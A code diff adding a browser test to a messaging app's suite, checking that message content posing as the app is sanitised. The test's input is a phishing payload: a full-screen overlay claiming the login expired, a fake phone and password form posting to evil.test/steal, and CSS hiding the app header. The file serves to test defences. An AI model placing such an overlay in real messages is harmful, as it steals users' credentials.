@@ -133,6 +133,43 @@ describe('messages', () => {
   });
 });
 
+describe('a message text that poses as the app', () => {
+  it('keeps its colours, alignment, table and link, but nothing that covers the app, takes input or restyles it', async () => {
+    const { page } = app;
+    const fake = '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;padding-top:80px">' +
+      '<p style="text-align:center;color:#c00;font-size:20px">登录已过期，请重新登录</p>' +
+      '<form action="http://evil.test/steal" method="post"><input name="tel" placeholder="手机号"><input type="password" placeholder="密码">' +
+      '<button>登录</button></form></div><style>.header{display:none}</style>' +
+      '<table border="1"><tr><th>户型</th><td>89㎡</td></tr></table><p><a href="https://service.test/app/">了解详情</a></p>';
+    const s = await svc.signIn(ACCOUNTS.admin);
+    const made = await svc.act('msg_add_sub', s, [['id', ''], ['title', '系统通知'], ['addtime', '2026-12-24 10:00:00'], ['content', fake], ['images', '']]);
+    expect(made.errCode).toBe(0);
+    await replied(page, 'msg_list', () => page.evaluate(() => (window as any).__app.click_msg_list()));
+    await arrive(page, 'msg_list');
+    await page.locator('#msg_list_content .msg_card', { hasText: '系统通知' }).first().tap();
+    await arrive(page, 'others');
+    await page.waitForTimeout(300);
+    await shot(page, 'msg_view_posing');
+    expect(await page.locator('#others_content').locator('form, input, button, style').count()).toBe(0);
+    // The header is the app's, on top and visible.
+    expect(await page.evaluate(() => !!document.elementFromPoint(187, 20)?.closest('.header'))).toBe(true);
+    expect(await page.locator('#others .header').isVisible()).toBe(true);
+    const pos = await page.locator('#others_content .others_text > div').first().evaluate((e) => getComputedStyle(e).position);
+    expect(pos).toBe('static');
+    const p = page.locator('#others_content p', { hasText: '登录已过期' });
+    expect(await p.evaluate((e) => [getComputedStyle(e).textAlign, getComputedStyle(e).color])).toEqual(['center', 'rgb(204, 0, 0)']);
+    expect(await page.locator('#others_content table td').textContent()).toBe('89㎡');
+    // The link opens outside the app's page, which stays where it was.
+    const popup = page.context().waitForEvent('page');
+    await page.locator('#others_content a', { hasText: '了解详情' }).tap();
+    const opened = await popup;
+    expect(opened.url()).toBe('https://service.test/app/');
+    await opened.close();
+    expect(page.url()).toMatch(/\/sub\/index\.html/);
+    expect(await activePanel(page)).toBe('others');
+  });
+});
+
 describe('without the right', () => {
   it('the tab 动态 and 门店管理 answer "您无权查看"; the service refuses the actions too', async () => {
     const ro = await launch({ serviceUrl: svc.url });
